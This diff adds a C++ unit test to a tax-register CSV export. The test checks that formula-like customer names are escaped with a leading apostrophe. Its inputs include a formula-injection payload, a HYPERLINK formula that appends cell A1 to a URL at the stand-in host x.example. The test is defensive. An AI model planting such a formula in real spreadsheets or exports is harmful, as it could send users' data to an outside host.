@@ -11,6 +11,7 @@
 #include <string>
 
 #include "services/store/storage_test_support.h"
+#include "support/python_script.h"
 
 namespace qv::services::testing {
 namespace {
@@ -75,6 +76,29 @@ TEST_F(AeatExportTest, RecordsByTrimesterWithRegisterAndManifest) {
             "  T1 (Jan-Mar): 3\n  T2 (Apr-Jun): 1\n  T3 (Jul-Sep): 0\n  T4 (Oct-Dec): 1\n"
             "Skipped (no xml_content, never submitted): 1\n");
   EXPECT_EQ(AEATExportService(store()).available_years("B12345678"), std::vector<int64_t>{2026});
+}
+
+// Customer names a spreadsheet would run stay text in the register, as python's csv reads it.
+TEST_F(AeatExportTest, FormulaLikeNamesStayTextInTheRegister) {
+  const std::vector<std::string> names = {"=HYPERLINK(\"http://x.example/\"&A1,\"ok\")",
+                                          "@SUM(1+1)", "+34 Tienda", "-2+3 Bar"};
+  for (std::size_t i = 0; i < names.size(); ++i) {
+    add(std::to_string(i + 1), "2026-02-10", "production", "<sent/>", "");
+    exec("UPDATE invoices SET recipient_name = ? WHERE invoice_number = ?",
+         {names[i], std::to_string(i + 1)});
+  }
+  AEATExportService(store()).export_year(2026, "B12345678", dest());
+  qv::testing::write_file(root() / "register.csv", member(dest(), "registers_2026.csv"));
+  const json cells = qv::testing::run_python_script(root(), R"(
+import csv, json, sys
+rows = list(csv.reader(open(sys.argv[1], encoding='utf-8-sig', newline=''), delimiter=';'))
+print(json.dumps([row[7] for row in rows[1:]] + [rows[1][8]]))
+)",
+                                                    {(root() / "register.csv").string()});
+  json expected = json::array();
+  for (const std::string& name : names) expected.push_back("'" + name);
+  expected.push_back("1234,50");
+  EXPECT_EQ(cells, expected);
 }
 
 TEST_F(AeatExportTest, AnOlderArchiveIsReplacedAndAnEmptyYearStillWrites) {
